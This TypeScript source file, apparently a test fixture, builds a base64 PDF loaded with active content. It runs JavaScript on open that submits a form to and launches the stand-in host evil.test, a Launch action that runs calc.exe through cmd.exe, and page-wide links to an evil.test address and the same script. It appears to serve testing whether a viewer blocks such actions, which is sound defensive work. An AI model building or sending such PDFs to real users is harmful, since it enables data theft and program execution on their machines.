// A one-page PDF that tries every action a viewer might run: script on opening, a program
// launch, and links (an address and a script) over the whole page.

const HOSTILE_JS =
  "app.alert('pdf script ran'); this.submitForm('http://evil.test/pdf-submit'); " +
  "app.launchURL('http://evil.test/pdf-launch', true);";

export function hostilePdfBase64(): string {
  const objects = [
    `<< /Type /Catalog /Pages 2 0 R /OpenAction 5 0 R /AA << /WC 6 0 R >> ` +
      `/Names << /JavaScript << /Names [(run) 5 0 R] >> >> >>`,
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 200] /Contents 4 0 R ' +
      '/Annots [7 0 R 8 0 R] /AA << /O 5 0 R /C 6 0 R >> >>',
    null, // the page's drawing, a stream
    `<< /S /JavaScript /JS (${HOSTILE_JS}) >>`,
    '<< /S /Launch /F (calc.exe) /Win << /F (cmd.exe) /P (/c calc) >> >>',
    '<< /Type /Annot /Subtype /Link /Rect [20 20 280 180] /Border [0 0 0] ' +
      '/A << /S /URI /URI (http://evil.test/pdf-uri) >> >>',
    `<< /Type /Annot /Subtype /Link /Rect [0 0 300 20] /Border [0 0 0] ` +
      `/A << /S /JavaScript /JS (${HOSTILE_JS}) >> >>`,
  ];
  const drawing = '0 0 0.6 rg 20 20 260 160 re f';
  let text = '%PDF-1.7\n';
  const offsets: number[] = [];
  objects.forEach((body, index) => {
    offsets.push(text.length);
    const content = body ?? `<< /Length ${drawing.length} >>\nstream\n${drawing}\nendstream`;
    text += `${index + 1} 0 obj\n${content}\nendobj\n`;
  });
  const xref = text.length;
  text += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const offset of offsets) text += `${String(offset).padStart(10, '0')} 00000 n \n`;
  text += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(text, 'latin1').toString('base64');
}
